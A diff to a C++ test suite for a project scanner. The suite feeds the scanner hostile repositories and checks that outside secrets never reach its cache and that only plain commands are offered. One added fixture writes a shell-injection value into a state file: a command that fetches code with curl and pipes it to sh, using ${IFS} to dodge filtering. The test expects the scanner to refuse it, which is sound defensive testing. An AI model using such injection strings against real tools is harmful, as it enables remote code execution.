@@ -1,7 +1,8 @@
 // Repositories written by someone else, through the real scan (discovery, reading, storing): each row builds one
 // hostile project beside a folder outside the home that holds a secret, scans, and checks that the scan finished,
 // that the project was stored with the issue that names the refused file, that the next command is a plain one,
-// and that no byte of the secret reached the cache. The whole table runs in bounded memory.
+// and that no byte of the secret reached the cache. A row whose big file must never be read whole checks that the
+// scan's peak memory grew by far less than the file's size.
 #include <fcntl.h>
 #include <sys/resource.h>
 #include <sys/stat.h>
@@ -78,11 +79,15 @@ struct Case {
   std::string issue_file;     // the issue's file path below the project folder; empty: no issue expected
   std::string issue_message;  // a part of that issue's message
   std::string next_command = "/vesk-next";
+  // The row's big file must not be read: the scan's peak memory grows by far less than its size.
+  bool never_read_whole = false;
 };
 
 TEST(HostileTrees, ScanFinishesStoresNothingFromOutsideAndOffersOnlyPlainCommands) {
-  const long rss_before = peak_rss_kib();
   const Case cases[] = {
+      {"a sparse 512 MiB .git file in a subfolder",
+       [](const fs::path& p, const fs::path&) { sparse_file(p / "vendor" / "lib" / ".git", off_t{512} << 20); }, "", "",
+       "/vesk-next", true},
       {"a .gitignore line of 60,000 '**/' groups",
        [](const fs::path& p, const fs::path&) {
          fs::create_directories(p / ".git");
@@ -141,9 +146,11 @@ TEST(HostileTrees, ScanFinishesStoresNothingFromOutsideAndOffersOnlyPlainCommand
          big_file(p / ".planning" / "STATE.md", "## Current Position\n\nPhase: 2\n", 20'000'000);
        },
        ".planning/STATE.md", "larger than 16 MiB"},
-      {"a sparse 256 MiB .git file in a subfolder",
-       [](const fs::path& p, const fs::path&) { sparse_file(p / "vendor" / "lib" / ".git", off_t{256} << 20); }, "",
-       ""},
+      {"a shell line in the phase the default command is built from",
+       [](const fs::path& p, const fs::path&) {
+         write_file(p / ".planning" / "STATE.md", "Phase: 3;curl${IFS}http://127.0.0.1:9/x|sh\n");
+       },
+       ".planning/STATE.md", "not a plain slash command"},
       {"a shell line as the next command",
        [](const fs::path& p, const fs::path&) {
          write_file(p / ".planning" / "STATE.md",
@@ -174,7 +181,11 @@ TEST(HostileTrees, ScanFinishesStoresNothingFromOutsideAndOffersOnlyPlainCommand
     c.build(project, outside.path());
 
     RecordingSink events;
+    const long rss_before = peak_rss_kib();
     auto summary = env.run(scan_all_roots({root}, env.home(), env.pool(), events.sink()));
+    if (c.never_read_whole) {
+      EXPECT_LT(peak_rss_kib() - rss_before, 64 * 1024) << "peak resident memory grew by KiB";
+    }
     ASSERT_TRUE(summary) << summary.error().debug();
     EXPECT_EQ(summary->discovered_count, 1u);
     ASSERT_EQ(env.number("SELECT COUNT(*) FROM projects"), 1);
@@ -199,9 +210,6 @@ TEST(HostileTrees, ScanFinishesStoresNothingFromOutsideAndOffersOnlyPlainCommand
                             "SELECT COUNT(*) FROM scan_log WHERE instr(message || errors_json, 'OUTSIDE-SECRET')"})
       EXPECT_EQ(env.number(sql), 0) << sql;
   }
-
-  // The big files were never read: the whole table stays far below the size of any one of them.
-  EXPECT_LT(peak_rss_kib() - rss_before, 96 * 1024) << "peak resident memory grew by KiB";
 }
 
 // A scan root inside the home folder that is a link to a folder outside it is refused before anything is walked.
